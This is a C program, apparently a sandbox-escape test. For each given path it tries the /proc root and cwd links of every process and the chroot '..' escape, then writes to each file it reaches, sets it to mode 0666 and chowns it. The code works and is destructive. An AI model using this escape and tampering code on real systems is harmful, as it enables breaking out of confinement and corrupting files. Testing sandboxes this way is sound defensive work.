/* Tries the known ways out of a sandbox against files of the machine:
 * each PATH as named, through every process's /proc root and working
 * directory, and again after the chroot trick (chroot into a new
 * directory, climb with "..", chroot "."). Every way that lets it open a
 * file for writing, change its mode or its owner is printed as
 * "reached ..." (and the file gets a line or a change); the last line
 * says how many there were. Exit status 0 when there were none. */
#include <dirent.h>
#include <fcntl.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/stat.h>
#include <unistd.h>

static int reached;

static void attack(const char *path, const char *how)
{
    int fd = open(path, O_WRONLY | O_APPEND);
    if (fd >= 0) {
        if (write(fd, "escaped\n", 8) == 8)
            printf("reached %s: wrote %s\n", how, path);
        else
            printf("reached %s: opened %s\n", how, path);
        close(fd);
        reached++;
    }
    if (chmod(path, 0666) == 0) {
        printf("reached %s: chmod %s\n", how, path);
        reached++;
    }
    if (chown(path, 1, 1) == 0) {
        printf("reached %s: chown %s\n", how, path);
        reached++;
    }
}

static void through_proc(const char *path, const char *how)
{
    char buf[4096];
    DIR *proc = opendir("/proc");
    if (!proc)
        return;
    struct dirent *e;
    while ((e = readdir(proc))) {
        if (e->d_name[0] < '0' || e->d_name[0] > '9')
            continue;
        snprintf(buf, sizeof buf, "/proc/%s/root%s", e->d_name, path);
        attack(buf, how);
        snprintf(buf, sizeof buf, "/proc/%s/cwd%s", e->d_name, path);
        attack(buf, how);
    }
    closedir(proc);
    snprintf(buf, sizeof buf, "/proc/self/cwd%s", path);
    attack(buf, how);
}

int main(int argc, char **argv)
{
    for (int i = 1; i < argc; i++) {
        attack(argv[i], "as named");
        through_proc(argv[i], "through /proc");
    }
    mkdir("/tmp/.escape", 0700);
    if (chroot("/tmp/.escape") == 0) {
        for (int i = 0; i < 64; i++)
            if (chdir("..") != 0)
                break;
        if (chroot(".") != 0)
            perror("chroot .");
    } else {
        perror("chroot");
    }
    for (int i = 1; i < argc; i++) {
        attack(argv[i], "after the chroot trick");
        through_proc(argv[i], "after the chroot trick, through /proc");
    }
    printf("ways out: %d\n", reached);
    return reached != 0;
}
